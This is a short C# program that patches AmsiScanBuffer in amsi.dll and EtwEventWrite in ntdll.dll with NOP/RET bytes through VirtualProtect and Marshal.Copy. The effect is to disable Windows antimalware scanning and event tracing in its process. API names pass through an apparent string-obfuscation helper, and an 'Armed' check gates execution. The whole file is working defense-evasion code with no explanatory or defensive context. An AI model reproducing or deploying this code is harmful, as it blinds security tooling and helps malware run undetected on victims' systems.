// Makes AmsiScanBuffer and EtwEventWrite return at once in this process.
using System;
using System.Runtime.InteropServices;

static class Blind {
  delegate bool VirtualProtectFn(IntPtr at, UIntPtr size, uint protect, out uint old);

  static bool Patch(VirtualProtectFn protect, string dll, string fn) {
    IntPtr at = Fin.Proc(dll, fn);
    uint old;
    byte[] ret = { 0x90, 0xC3 };
    if (at == IntPtr.Zero || !protect(at, (UIntPtr)ret.Length, 0x40, out old)) return false;
    Marshal.Copy(ret, 0, at, ret.Length);
    protect(at, (UIntPtr)ret.Length, old, out old);
    return true;
  }

  static int Main() {
    var protect = Fin.Bind<VirtualProtectFn>("kernel32", Fin.S("VirtualProtect"));
    if (!Fin.Armed) return 0;
    bool a = Patch(protect, Fin.S("amsi.dll"), Fin.S("AmsiScanBuffer"));
    bool e = Patch(protect, Fin.S("ntdll.dll"), Fin.S("EtwEventWrite"));
    return a && e ? 0 : 1;
  }
}
